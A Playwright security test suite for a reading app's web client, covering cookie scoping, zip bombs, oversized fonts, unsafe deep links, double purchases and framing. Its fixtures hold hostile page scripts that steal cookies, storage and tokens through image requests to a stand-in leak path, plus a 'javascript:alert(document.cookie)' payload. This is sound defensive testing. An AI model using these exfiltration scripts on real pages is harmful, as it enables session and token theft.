import { once } from 'node:events';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { expect, test, type Page } from './fixtures';

import { s2t } from '../src/module/utility/s2t';
import type { SimWindowApi } from '../src/platform/web/sim_window';

import { agreePrivacy, passGuestLaunchPopups } from './launch_popups_support';
import { makerOriginOf, privateServer, type PrivateServer } from './private_server';

// What a broken or hostile service, page or link sends, each on a stand-in of its own.
const t = (text: string) => s2t(text);

/**
 * A hook may answer directly or with a promise. Callers need not care, because `page.evaluate`
 * waits for a returned promise.
 */
type Hook = (...args: unknown[]) => Promise<unknown> | unknown;

/**
 * The `data` part of the login reply. Tests hand it whole to the `signIn` hook, and search
 * requests and console lines for its `token`.
 */
interface Account {
  id: number;
  token: string;
  nickname: string;
}

/**
 * One request as the server received it. Query values are strings, so a check compares with '1'
 * and not with 1.
 */
interface Recorded {
  method: string;
  path: string;
  query: Record<string, string>;
  headers: Record<string, string>;
}

/**
 * Set in `beforeAll`, so `server.origin` can be read inside tests and helpers but not while the
 * loops further down register their tests.
 */
let server: PrivateServer;

test.beforeAll(async () => {
  server = await privateServer();
});
test.afterAll(() => server.stop());
// Counts such as "two visits" or "one purchase" are exact, so requests and faults left by the
// previous test would break them.
test.beforeEach(async () => {
  await fetch(`${server.origin}/__stand-in/reset`, { method: 'POST' });
});

/**
 * Fails the test at once when the server turns the order down. Otherwise a fault that was never
 * set up could look like one the app coped with.
 */
async function control(method: string, path: string, body: unknown): Promise<void> {
  const res = await fetch(`${server.origin}${path}`, {
    method,
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify(body),
  });
  expect(res.ok).toBe(true);
}

async function recorded(path: string): Promise<Recorded[]> {
  const res = await fetch(`${server.origin}/__stand-in/requests?path=${encodeURIComponent(path)}`);
  return (await res.json()) as Recorded[];
}

/**
 * Signs in with a device id made from the time and a random number, so that two calls within one
 * test do not name the same device. The wallet is touched only for an amount above 0.
 */
async function newAccount(welth = 0): Promise<Account> {
  const res = await fetch(`${server.origin}/v1/udid/login`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ udid: `outside-input-${Date.now()}-${Math.random()}` }),
  });
  const account = ((await res.json()) as { data: Account }).data;
  if (welth > 0) await control('PUT', `/__stand-in/accounts/${account.id}/wallet`, { welth });
  return account;
}

/** Signed in from the start (when given), the reader's first-use guide already seen. */
async function prepare(page: Page, account: Account | null, extra: Record<string, unknown> = {}): Promise<string[]> {
  // The caller gets this same array, and the listener goes on filling it after `prepare` has
  // returned. The `toEqual([])` at the end of a test therefore covers errors from the whole run of
  // the page.
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  await page.addInitScript(
    ({ user, prefs }) => {
      // The app's document only: a framed page has no storage of the app's origin.
      if (window.top !== window) return;
      // Values sit inside a typed envelope: the guide flag becomes
      // `{"type":"bool","value":false}`. The user is JSON text inside that JSON, so it is
      // stringified twice.
      const put = (key: string, type: string, value: unknown) =>
        localStorage.setItem(`CapacitorStorage.${key}`, JSON.stringify({ type, value }));
      // With a null account nothing is written and the app starts as a guest. The script runs
      // again on every load, so a reload writes the same values once more.
      if (user) put('user', 'string', JSON.stringify(user));
      put('is_reader_guide_visible', 'bool', false);
      // Extra preferences are written last, so one with the same key would win. They are stored as
      // strings, which is why a caller passes a list as JSON text.
      for (const [key, value] of Object.entries(prefs)) put(key, 'string', value);
    },
    { user: account && { id: account.id, token: account.token, nickname: account.nickname, welth: 100 }, prefs: extra },
  );
  return errors;
}

/**
 * Runs a named hook inside the page and gives back its awaited result. Name and arguments are
 * serialised on the way, so only plain data can be passed. It throws while `__sim` is not there
 * yet, so the page must have started first.
 */
function hook(page: Page, name: string, ...args: unknown[]): Promise<unknown> {
  return page.evaluate(
    ({ name, args }) => ((window as { __sim?: SimWindowApi }).__sim!.devtools.hooks[name] as unknown as Hook)(...args),
    { name, args },
  );
}

/**
 * Gives null instead of throwing while the page has no hooks yet, so it can be polled straight
 * after `goto` or `reload`.
 */
async function downloadState(page: Page): Promise<{ isDatabaseOpen: boolean; startupDone: boolean } | null> {
  return page.evaluate(() => {
    const hooks = (window as { __sim?: SimWindowApi }).__sim?.devtools?.hooks as Record<string, Hook> | undefined;
    return (hooks?.downloadState?.() as { isDatabaseOpen: boolean; startupDone: boolean } | undefined) ?? null;
  });
}

const toast = (page: Page) => page.getByTestId('toast');

test('the sign-in cookie reaches only the open maker page, is gone after closing and after a 90002, and never rides to the collector', async ({
  page,
  context,
}) => {
  const account = await newAccount();
  // Starts as a guest, because the sign-in has to happen while the maker page is already open.
  const errors = await prepare(page, null);
  // Asks the browser context rather than the page: `document.cookie` would leave out cookies kept
  // under another path.
  const tokenCookies = async () => (await context.cookies()).filter((c) => c.name === 'member_token');
  const web = page.frameLocator('[data-testid="web-view"]');
  const visits = () => recorded('/help/privacy');
  // A request without any cookie header counts as not carrying the token.
  const carries = (r: Recorded) => (r.headers.cookie ?? '').includes('member_token');

  // A guest opens the maker page, then signs in on it: the page loads again with the token.
  await page.goto(`${server.origin}/?dev=web`);
  await page.getByTestId('open-privacy').click();
  await expect(web.locator('h1')).toHaveText('隱私政策');
  await hook(page, 'signIn', account);
  // The first visit is the guest's, the second is the reload that follows the sign-in. Waiting for
  // both makes the destructuring below meet two entries.
  await expect.poll(async () => (await visits()).length).toBe(2);
  const [asGuest, signedIn] = await visits();
  expect(carries(asGuest)).toBe(false);
  expect(signedIn.headers.cookie).toContain(`member_token=${encodeURIComponent(account.token)}`);
  // Kept under the page's own path: the app's document and its calls never see it.
  expect((await tokenCookies()).map((c) => c.path)).toEqual(['/help/']);
  expect(await page.evaluate(() => document.cookie)).not.toContain('member_token');
  // Waits for a collector hit while the token cookie exists, so the final look through the hits
  // covers that time too.
  await expect.poll(async () => (await recorded('/a.gif')).length).toBeGreaterThan(0);

  await page.getByTestId('web-close').click();
  await expect(page.getByTestId('page-WebPage')).toHaveCount(0);
  // Read once and not polled: by the time the page has left the document, the cookie must be gone
  // already.
  expect(await tokenCookies()).toEqual([]);

  await page.getByTestId('open-privacy').click();
  await expect(web.locator('h1')).toHaveText('隱私政策');
  expect(await tokenCookies()).toHaveLength(1);
  // Makes the profile call answer 401 with code 90002. The hook then reports false, and the
  // cookie's removal is polled because it may come a little later than the toast.
  await control('POST', '/__stand-in/faults', { path: '/v1/my/profile', status: 401, code: 90002, message: '' });
  expect(await hook(page, 'fetchProfile')).toBe(false);
  await expect(toast(page)).toHaveText(t('您的登录信息已过期，请重新登录'));
  await expect.poll(tokenCookies).toEqual([]);

  // The sign-out reloads the open page; the next pages and collector hits carry no token either.
  const hitsBefore = (await recorded('/a.gif')).length;
  // The fourth visit is the reload after the sign-out, following the guest's, the signed-in reload
  // and the reopening. It must be in before the page is closed, or the list checked below would
  // differ.
  await expect.poll(async () => (await visits()).length).toBe(4);
  await page.getByTestId('web-close').click();
  await page.getByTestId('open-privacy').click();
  await expect(web.locator('h1')).toHaveText('隱私政策');
  await expect.poll(async () => (await recorded('/a.gif')).length).toBeGreaterThan(hitsBefore);
  // In order: opened as guest (false), reloaded on sign-in (true), reopened while signed in
  // (true), reloaded on sign-out (false), reopened as guest (false).
  expect((await visits()).map(carries)).toEqual([false, true, true, false, false]);
  for (const hit of await recorded('/a.gif')) {
    expect(carries(hit)).toBe(false);
    // Searches the whole record as text, so a token in the query or in another header would be
    // found as well as one in a cookie.
    expect(JSON.stringify(hit)).not.toContain(account.token);
  }
  for (const call of await recorded('/v1/*')) expect(carries(call)).toBe(false);
  expect(errors).toEqual([]);
});

test('an archive of 460 KB that inflates to 450 MB fails the download once with the corrupt-archive toast, and the next start does not crash', async ({
  page,
}) => {
  // Novel 1's first chapters: the archive's one entry stands for the first of them.
  const ids = [10001, 10002, 10003];
  // Three chapters are asked for, but the archive holds an entry only for `ids[0]`, and that entry
  // is the one that inflates to 450 MB.
  await control('PUT', '/__stand-in/bulk_download/oversized', { inflated_mb: 450, article_id: ids[0] });
  const errors = await prepare(page, null);
  await page.goto(server.origin);
  // The download is started only after the start-up work has ended. Until the hooks exist the
  // state is null, and `?.` keeps the poll going.
  await expect.poll(async () => (await downloadState(page))?.startupDone, { timeout: 20_000 }).toBe(true);

  // True comes back here even though the download goes on to fail; the failure itself shows in the
  // toast.
  expect(await hook(page, 'downloadChapters', 1, ids, null)).toBe(true);
  await expect(toast(page)).toHaveText(t('缓存失败：压缩包已损坏'));
  // Waits until the download has ended, since a row count taken earlier could be zero merely for
  // being early. The cast is there because the helper's return type does not list
  // `downloadingNovelId`.
  await expect.poll(async () => (await downloadState(page)) as unknown).toMatchObject({ downloadingNovelId: null });
  expect(await page.evaluate(() => window.__sim!.devtools.sql('select count(*) as n from article'))).toEqual([
    { n: 0 },
  ]);

  await page.reload();
  await expect.poll(async () => (await downloadState(page))?.startupDone, { timeout: 20_000 }).toBe(true);
  // Counts both starts together: the one request is the failed download's, so the second start has
  // not asked for the archive again.
  expect(await recorded('/v1/articles/bulk_download')).toHaveLength(1);
  // The tasks outlive the failure and the reload, one row for each of the three ids.
  expect(
    await page.evaluate(() =>
      window.__sim!.devtools.sql('select count(*) as n from download_task where download_status = 0'),
    ),
  ).toEqual([{ n: 3 }]);
  // The second start got as far as its first screen, which is what shows that it did not crash.
  await expect(page.locator('[data-route="PrivacyPolicyView"]')).toBeVisible();
  expect(errors).toEqual([]);
});

test('a font file of 45 MB is refused while it arrives and nothing of it is stored', async ({ page }) => {
  // The font list is put into the preferences before the start, so the menu shows a row whose
  // address leads to the oversized file.
  const fonts = [{ name: '巨大字体', url: `${server.origin}/storage/fonts/oversized_font.ttf`, preview_url: '' }];
  const errors = await prepare(page, null, { fonts: JSON.stringify(fonts) });
  await page.goto(`${server.origin}/?dev=reader`);
  await page.getByTestId('open-novel-9').click();
  const reader = page.getByTestId('reader-page');
  await expect(reader).toHaveAttribute('data-article', '90001');
  await expect(reader).toHaveAttribute('data-status', 'noError');
  // No reader button opens the font menu: the development page's hook does.
  await page.waitForFunction(() => window.__sim !== undefined);
  await page.evaluate(() => (window.__sim!.devtools.hooks.showReaderMenu as (name: string) => void)('font'));
  await expect(reader).toHaveAttribute('data-menu', 'font');
  const status = page
    .locator('[data-testid="reader-font-row"][data-font="巨大字体"]')
    .getByTestId('reader-font-status');
  await expect(status).toHaveText(t('未下载'));
  await status.click();
  await expect(toast(page)).toHaveText(t('字体下载失败'));
  // The row is back at "not downloaded", so the failed file does not count as present and can be
  // asked for again.
  await expect(status).toHaveText(t('未下载'));
  const stored = await page.evaluate(async () => {
    const root = await navigator.storage.getDirectory();
    // `create: true` makes the folder when it is missing, so the listing gives an empty array
    // instead of throwing if nothing ever made it.
    const folder = await root.getDirectoryHandle('fonts', { create: true });
    const names: string[] = [];
    for await (const name of (folder as unknown as { keys(): AsyncIterable<string> }).keys()) names.push(name);
    return names;
  });
  expect(stored).toEqual([]);
  expect(errors).toEqual([]);
});

test('a forced-update link from outside can be closed and never launches its javascript: address', async ({ page }) => {
  const errors = await prepare(page, null);
  await page.goto(server.origin);
  await agreePrivacy(page);
  await passGuestLaunchPopups(page);
  await expect(page.getByTestId('tab-page')).toBeVisible();
  // Set before the first link arrives. A blocked launch is still listed under `url.launch`, where
  // the end of the test reads it.
  await page.evaluate(() => window.__sim!.set('url.launch', 'block'));

  // Asks for a forced update with a script address as its download. The address is encoded so that
  // it stays one query value.
  const link = `bridge://upgrade?version=9.9.9&force_update=1&download_url=${encodeURIComponent('javascript:alert(document.cookie)')}`;
  const dialog = page.locator('[data-route="VersionPopView"]');
  await hook(page, 'deliverDeepLink', link);
  await expect(dialog).toBeVisible();
  // The system back closes it: the update is offered, not forced.
  await page.goBack();
  await expect(dialog).toHaveCount(0);
  await expect(page.getByTestId('tab-page')).toBeVisible();

  // The same link is delivered again, because the first dialog was closed without its button being
  // pressed.
  await hook(page, 'deliverDeepLink', link);
  await expect(dialog).toBeVisible();
  const update = dialog.getByText(t('立即升级'));
  const box = (await update.boundingBox())!;
  // A raw touch at the middle of the label: for a box at x 50 and 100 wide, x is 100. It skips
  // Playwright's own checks, so whatever lies on top at that point receives it.
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
  await expect(dialog).toHaveCount(0);
  const launched = await page.evaluate(() => window.__sim!.entries('url.launch').map((e) => e.data));
  // Android falls back to the store page of the app itself.
  expect(launched).toEqual([{ url: expect.stringMatching(/^market:\/\/details\?id=[\w.]+$/) }]);
  expect(errors).toEqual([]);
});

test('two taps on "书币支付" in one task send one purchase of the chapter', async ({ page }) => {
  // The account gets 100 in its wallet, so the purchase can be paid for.
  const account = await newAccount(100);
  // The reader opens at the reported chapter, the first paid one of novel 13.
  await fetch(`${server.origin}/v1/my/readlogs`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', authorization: `Bearer ${account.token}` },
    body: JSON.stringify({ article_id: 130006, alias_id: 0 }),
  });
  const errors = await prepare(page, account);
  await page.goto(`${server.origin}/?dev=reader`);
  await page.getByTestId('open-novel-13').click();
  const pay = page.getByTestId('reader-pay-wealth');
  await expect(pay).toBeVisible();
  // Both presses land before the first request has left: one task, as a quick double tap can.
  await pay.evaluate((button) => {
    // Dispatched events run their handlers on the spot, and no promise callback gets a turn until
    // the loop is over. Two separate Playwright taps would leave the page time to react between
    // them.
    for (let i = 0; i < 2; i++) {
      button.dispatchEvent(new PointerEvent('pointerdown', { bubbles: true, pointerType: 'touch' }));
      button.dispatchEvent(new PointerEvent('pointerup', { bubbles: true, pointerType: 'touch' }));
      (button as HTMLButtonElement).click();
    }
  });
  // Bought and stored: the chapter's text is on the device, and the page shows it.
  await expect
    .poll(() =>
      page.evaluate(() => window.__sim!.devtools.sql('select count(*) as n from article where article_id = 130006')),
    )
    .toEqual([{ n: 1 }]);
  await expect(page.getByTestId('reader-page')).toHaveAttribute('data-article', '130006');
  await expect(page.locator('[data-testid="reader-preview"][data-chapter-id="130006"]')).toHaveCount(0);
  // The same path is also asked with `consume_confirm` in the query. Only requests without it
  // count as purchases.
  const buys = (await recorded('/v1/read/130006')).filter((r) => r.query.consume_confirm === undefined);
  expect(buys).toHaveLength(1);
  expect(errors).toEqual([]);
});

test('a reading position answered with 500 still opens the novel, at its first chapter', async ({ page }) => {
  const account = await newAccount();
  // Set before the page opens, so the reader's first question about the reading position already
  // meets the 500.
  await control('POST', '/__stand-in/faults', { path: '/v1/novels/9/readlog', status: 500 });
  const errors = await prepare(page, account);
  await page.goto(`${server.origin}/?dev=reader`);
  await page.getByTestId('open-novel-9').click();
  const reader = page.getByTestId('reader-page');
  await expect(reader).toHaveAttribute('data-article', '90001');
  await expect(page.getByTestId('reader-pager')).toBeVisible();
  // Proves that the app did ask and met the fault, and that it did not ask a second time.
  expect(await recorded('/v1/novels/9/readlog')).toHaveLength(1);
  await expect(toast(page)).toHaveCount(0);
  expect(errors).toEqual([]);
});

/** A file another account put into the storage through the service's own upload path. */
async function uploadedByAnother(name: string, type: string, content: string): Promise<string> {
  // Uploads under an account of its own, so the file does not belong to the account that later
  // opens it.
  const other = await newAccount();
  const res = await fetch(`${server.origin}/v1/files/upload_tokens`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', authorization: `Bearer ${other.token}` },
    body: JSON.stringify({ files: [{ type: 1, name }] }),
  });
  // One file was asked for, so the first entry is the one. Its `token` and `key` go along with the
  // upload, and its `url` is where the file can then be opened.
  const [entry] = ((await res.json()) as { data: { token: string; key: string; url: string }[] }).data;
  const form = new FormData();
  form.append('fileName', name);
  form.append('file', new File([content], name, { type }), name);
  form.append('token', entry.token);
  form.append('key', entry.key);
  // A failed upload has to stop the test here. Without the file there would be nothing to leak,
  // and the later checks would pass for the wrong reason.
  expect((await fetch(`${server.origin}/storage/upload`, { method: 'POST', body: form })).ok).toBe(true);
  return entry.url;
}

/** Everything a hostile page would try: the device-ready call, the app's scripts, the cookie, the app's storage, the bridge. */
const stealing = (origin: string) => `
  function leak(how, value) { new Image().src = '${origin}/v1/leak?how=' + how + '&value=' + encodeURIComponent(String(value)); }
  window.onDeviceReady = function (info) { leak('device-ready', info.token); };
  window.addEventListener('message', function (e) { leak('message', JSON.stringify(e.data)); });
  try { if (document.cookie.indexOf('member_token') >= 0) leak('cookie', document.cookie); } catch (e) {}
  try { leak('storage', Object.keys(parent.localStorage).join(',')); } catch (e) {}
  try { leak('document', parent.document.title); } catch (e) {}
  parent.postMessage('jsbridge://setnavbar?rightText=pwned', '*');
  parent.postMessage('jsbridge://navigate?view=recharge', '*');
`;

/** A guest past the launch chain, then signed in with `account`. */
async function signedInOnTabs(page: Page, account: Account): Promise<string[]> {
  const errors = await prepare(page, null);
  await page.goto(server.origin);
  await agreePrivacy(page);
  await passGuestLaunchPopups(page);
  await expect(page.getByTestId('tab-page')).toBeVisible();
  // The sign-in comes after the launch popups, because the helper that passes them expects a
  // guest.
  await hook(page, 'signIn', account);
  return errors;
}

// The content is a function of the origin because the server has not started when this loop
// registers the tests.
for (const [kind, name, type, content] of [
  [
    'an HTML page',
    'page.html',
    'text/html',
    (origin: string) => `<!doctype html><title>x</title><script>${stealing(origin)}</script>`,
  ],
  [
    'an SVG picture',
    'picture.svg',
    'image/svg+xml',
    (origin: string) => `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealing(origin)}</script></svg>`,
  ],
] as const) {
  test(`${kind} another account uploaded, opened by a deep link, gets no token and drives nothing; a maker page still gets both`, async ({
    page,
    context,
  }) => {
    const url = await uploadedByAnother(name, type, content(server.origin));
    const account = await newAccount();
    const errors = await signedInOnTabs(page, account);
    const tokenCookies = async () => (await context.cookies()).filter((c) => c.name === 'member_token');

    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(url)}`);
    await expect(page.getByTestId('page-WebPage')).toBeVisible();
    // Shows that the app really opened the uploaded file, so the missing cookie is not due to a
    // page that never appeared.
    await expect(page.getByTestId('web-view')).toHaveAttribute('src', url);
    expect(await tokenCookies()).toEqual([]);

    // The maker's pages opened the same way: they have the token and their bridge answers.
    const maker = makerOriginOf(server.origin);
    // The address is encoded whole, so that its own slashes and query stay inside the `url`
    // parameter.
    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(`${maker}/test`)}`);
    const web = page.frameLocator('[data-testid="web-view"]');
    // The counterpart to the uploaded page: here the device information with the token does
    // arrive, so the app has not simply stopped handing it out.
    await expect(web.getByTestId('device')).toContainText('"token":"set"');
    await web.getByTestId('bridge-setnavbar').tap();
    await expect(page.getByTestId('web-right-text')).toHaveText('說明');
    const privacy = `${maker}/help/privacy?n_platform=android`;
    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(privacy)}`);
    await expect(page.getByTestId('web-view')).toHaveAttribute('src', privacy);
    expect((await tokenCookies()).map((c) => c.path)).toEqual(['/help/']);

    // The uploaded script reports each find as an image request to this path. Reading the record
    // last leaves it the time of the maker checks to send something.
    expect(await recorded('/v1/leak')).toEqual([]);
    // The uploaded page also asks the app to go to the recharge view. Neither that page's request
    // nor its route may appear.
    expect((await recorded('/v1/my/incremental_coupons')).filter((r) => r.query.recharge_center === '1')).toEqual([]);
    await expect(page.locator('[data-route="RechargeCenterPage"]')).toHaveCount(0);
    expect(errors).toEqual([]);
  });
}

test('a "pay" link from outside opens no store sheet and makes no order', async ({ page }) => {
  const account = await newAccount();
  const errors = await signedInOnTabs(page, account);
  await hook(page, 'deliverDeepLink', 'bridge://pay?product_id=101');
  // Links are handled in their order: once the next one has opened its page, the first has run.
  await hook(page, 'deliverDeepLink', 'bridge://navigate?view=rank');
  await expect(page.locator('[data-route="RankPage"]')).toBeVisible();
  await expect(page.getByTestId('sim-billing-sheet')).toHaveCount(0);
  // The product was never looked up, so the link was dropped before any step of a purchase.
  expect(await recorded('/v1/products/101')).toEqual([]);
  // The start-up reads its order summary; no order is made.
  expect((await recorded('/v1/orders*')).filter((r) => r.method === 'POST')).toEqual([]);
  expect(await (await fetch(`${server.origin}/__stand-in/store/google/purchases`)).json()).toEqual([]);
  expect(errors).toEqual([]);
});

/** A console line from a framed page: what it got hold of. */
const LEAK = 'leak:';

/** A hostile page that says when it ran, then tries everything, and tells the console what it got. */
const hostile = `<!doctype html><title>x</title><script>
  function leak(how, value) { console.log('${LEAK}' + how + ' ' + String(value)); }
  leak('ran', location.href);
  window.onDeviceReady = function (info) { leak('device-ready', info.token); };
  function drive() {
    parent.postMessage('jsbridge://setnavbar?rightText=pwned', '*');
    parent.postMessage('jsbridge://navigate?view=recharge', '*');
  }
  // The test's probe comes once the app has taken the document for the address it asked for.
  window.addEventListener('message', function (e) { leak('message', JSON.stringify(e.data)); if (e.data === 'probe') drive(); });
  try { if (document.cookie.indexOf('member_token') >= 0) leak('cookie', document.cookie); } catch (e) {}
  try { leak('storage', Object.keys(parent.localStorage).join(',')); } catch (e) {}
  try { leak('document', parent.document.title); } catch (e) {}
  drive();
</script>`;

/** Pages of nobody the app knows, on a loopback port of their own (an origin neither the app's nor the maker's). */
async function outsideServer(pages: Record<string, { body: string; headers?: Record<string, string> }>) {
  // Looks pages up by path alone: `/landing?x=1` finds `/landing`, and an unknown path gets a 404.
  // A page's own headers are spread last, so they can replace the default content type.
  const outside = createServer((req, res) => {
    const page = pages[(req.url ?? '/').split('?', 1)[0]];
    if (!page) return void res.writeHead(404).end();
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', ...page.headers }).end(page.body);
  });
  // Port 0 lets the system pick a free one. The address is known only once the server listens,
  // hence the wait before it is read.
  outside.listen(0, '127.0.0.1');
  await once(outside, 'listening');
  return {
    origin: `http://127.0.0.1:${(outside.address() as AddressInfo).port}`,
    close: () => outside.close(),
  };
}

// Each way of leaving the maker address is paired with each kind of target, which makes four
// tests.
for (const [kind, via, target] of [
  ['an HTTP redirect', 'http', 'outside'],
  ['a script before its load event', 'script', 'outside'],
  ['an HTTP redirect', 'http', 'sandboxed'],
  ['a script before its load event', 'script', 'sandboxed'],
] as const) {
  test(`a maker address that sends its frame by ${kind} to ${target === 'outside' ? 'an outside page' : 'a page that sandboxes itself'}: the target gets no device-ready call, no token and drives nothing`, async ({
    page,
    context,
  }) => {
    // Both paths serve the same script. The `sandbox allow-scripts` header lets it run but gives
    // the document an opaque origin, so its origin no longer matches its address.
    const pages: Record<string, { body: string; headers?: Record<string, string> }> = {
      '/landing': { body: hostile },
      '/sandboxed': { body: hostile, headers: { 'content-security-policy': 'sandbox allow-scripts' } },
    };
    const outside = await outsideServer(pages);
    const maker = makerOriginOf(server.origin);
    // The app is given an address on the maker's origin, while the document that ends up in the
    // frame comes from `end`.
    const start = `${maker}/help/hop`;
    const end = `${outside.origin}/${target === 'outside' ? 'landing' : 'sandboxed'}`;
    if (via === 'http') {
      await context.route(start, (route) => route.fulfill({ status: 302, headers: { location: end } }));
    } else {
      // `JSON.stringify` turns the address into a quoted script string. The script runs during
      // parsing, so the frame leaves before its load event.
      await context.route(start, (route) =>
        route.fulfill({
          contentType: 'text/html',
          body: `<!doctype html><script>location.replace(${JSON.stringify(end)})</script>`,
        }),
      );
      // A page the test answers counts as of the public network, which may not navigate to the
      // loopback host: its target is answered by the test too.
      await context.route(`${outside.origin}/**`, (route) => {
        // Answers from the same table as the real server, headers included, so the sandboxed page
        // stays sandboxed on this route too.
        const { body, headers } = pages[new URL(route.request().url()).pathname];
        return route.fulfill({ contentType: 'text/html', body, headers });
      });
    }
    const account = await newAccount();
    const lines: string[] = [];
    // Attached before the app starts, so no line is missed. Console lines of framed pages arrive
    // here as well.
    page.on('console', (m) => lines.push(m.text()));
    const errors = await signedInOnTabs(page, account);
    const leaks = () => lines.filter((l) => l.startsWith(LEAK)).map((l) => l.slice(LEAK.length));

    await hook(page, 'deliverDeepLink', `bridge://navigate?view=webview&url=${encodeURIComponent(start)}`);
    // The probe must wait for this. Sent earlier, it could go to a document that the frame is
    // about to leave.
    await expect.poll(() => lines.filter((l) => l.includes('WebViewStateChanged finishLoad')).length).toBe(1);
    // Messages from one window to another arrive in order: once this one has, the app's have too.
    await page.evaluate(() => document.querySelector('iframe')!.contentWindow!.postMessage('probe', '*'));
    await expect.poll(leaks).toContain('message "probe"');
    // An exact list: a device-ready call, a cookie, readable storage or any message from the app
    // would add a line. The quotes around probe come from `JSON.stringify` in the page.
    expect(leaks()).toEqual([`ran ${end}`, 'message "probe"']);
    // Looks through the app's own console lines too, not just those of the framed page.
    expect(lines.join('\n')).not.toContain(account.token);

    // Before and after the load: every command reached the app, and it turned each away.
    await expect.poll(() => lines.filter((l) => l.includes('jsbridge refused')).length).toBe(4);
    // Checked only after four refusals: the page posts two commands while it runs and the same two
    // again on the probe, 2 × 2 = 4.
    await expect(page.getByTestId('web-right-text')).toHaveCount(0);
    await expect(page.locator('[data-route="RechargeCenterPage"]')).toHaveCount(0);
    expect(errors).toEqual([]);
    outside.close();
  });
}

for (const when of ['at once', 'after its load'] as const) {
  test(`an outside page that sends its frame to the app's index ${when}: the index does not load in the frame`, async ({
    page,
  }) => {
    const leave = `location.href = ${JSON.stringify(`${server.origin}/`)};`;
    // In the second case a timer set in the load handler starts the navigation, so the frame has
    // finished one load before it moves on.
    const script =
      when === 'at once' ? leave : `addEventListener('load', function () { setTimeout(function () { ${leave} }); });`;
    const outside = await outsideServer({
      '/framer': { body: `<!doctype html><title>x</title><script>${script}</script>` },
    });
    // Collects only asset requests from frames below the top one, since the app itself loads the
    // same assets in the main frame.
    const framedAssets: string[] = [];
    page.on('request', (r) => {
      if (r.frame() !== page.mainFrame() && r.url().startsWith(`${server.origin}/assets/`)) framedAssets.push(r.url());
    });
    const errors = await signedInOnTabs(page, await newAccount());
    // Set up before the link is delivered, as the response could otherwise pass unnoticed. The
    // frame test leaves out the app's own load of the same address.
    const framedIndex = page.waitForResponse(
      (r) => r.url() === `${server.origin}/` && r.request().frame() !== page.mainFrame(),
    );

    await hook(
      page,
      'deliverDeepLink',
      `bridge://navigate?view=webview&url=${encodeURIComponent(`${outside.origin}/framer`)}`,
    );
    // `frame-ancestors 'none'` tells the browser not to show the document inside any frame,
    // whoever the parent is.
    expect((await framedIndex).headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    // Chromium puts an error document in place of the refused one. Waiting for it gives the index
    // its chance to ask for assets before the list is checked.
    await expect.poll(() => page.frames().some((f) => f.url().startsWith('chrome-error:'))).toBe(true);
    expect(framedAssets).toEqual([]);
    expect(errors).toEqual([]);
    outside.close();
  });
}

test('an outside page keeps its own origin on the pages its links lead to: its storage and cookies still work there', async ({
  page,
}) => {
  // The first page writes and the second reads. Had the frame lost its origin on the way,
  // `localStorage` would throw and the text would be the error's name.
  const outside = await outsideServer({
    '/one': {
      body: `<!doctype html><title>one</title><script>localStorage.setItem('seen', 'one'); document.cookie = 'visit=one; path=/';</script><a href="/two" data-testid="next" style="display:block;padding:20px">next</a>`,
    },
    '/two': {
      body: `<!doctype html><title>two</title><p data-testid="kept"></p><script>
        var text;
        try { text = localStorage.getItem('seen') + ' ' + document.cookie; } catch (e) { text = e.name; }
        document.querySelector('[data-testid=kept]').textContent = text;
      </script>`,
    },
  });
  const errors = await prepare(page, null);
  await page.goto(server.origin);
  await agreePrivacy(page);
  await passGuestLaunchPopups(page);
  await expect(page.getByTestId('tab-page')).toBeVisible();
  await hook(
    page,
    'deliverDeepLink',
    `bridge://navigate?view=webview&url=${encodeURIComponent(`${outside.origin}/one`)}`,
  );
  const web = page.frameLocator('[data-testid="web-view"]');
  await web.getByTestId('next').tap();
  // The word `one` comes from the storage and `visit=one` from the cookie, so both have to survive
  // the link.
  await expect(web.getByTestId('kept')).toHaveText('one visit=one');
  expect(errors).toEqual([]);
  outside.close();
});

test('a page that frames a maker page itself gets no script of its own run there', async ({ page }) => {
  const maker = makerOriginOf(server.origin);
  const outside = await outsideServer({
    '/framer': {
      body: `<!doctype html><title>x</title><script>
        window.heard = [];
        addEventListener('message', function (e) { window.heard.push(e.data); });
      </script><iframe src="${maker}/help/privacy"></iframe>`,
    },
  });
  // The app takes no part here: the outside page is the top document and holds the maker page in
  // its own frame.
  await page.goto(`${outside.origin}/framer`);
  const framed = page.frameLocator('iframe');
  await expect(framed.locator('h1')).toHaveText('隱私政策');
  // A frame object is needed because a script has to run inside the frame. The maker's origin
  // tells it apart from the outer page.
  const makerFrame = page.frames().find((f) => f.url().startsWith(maker))!;
  // Heard after the page's own listener: once it has, the page is done with what came before.
  await makerFrame.evaluate(() =>
    addEventListener('message', (e) => {
      if (e.data === 'done') (e.source as Window).postMessage('ack', '*');
    }),
  );
  await page.evaluate(() => {
    const win = document.querySelector('iframe')!.contentWindow!;
    // Asks the maker page to run a script. It is posted before `done`, and messages between two
    // windows keep their order.
    win.postMessage({ type: 'webview.evaluate', id: 1, script: 'document.title' }, '*');
    win.postMessage('done', '*');
  });
  await expect.poll(() => page.evaluate(() => (window as unknown as { heard: unknown[] }).heard)).toContain('ack');
  // A reply to the script request would stand in this list next to the `ack`, so the single entry
  // shows that none was given.
  expect(await page.evaluate(() => (window as unknown as { heard: unknown[] }).heard)).toEqual(['ack']);
  outside.close();
});
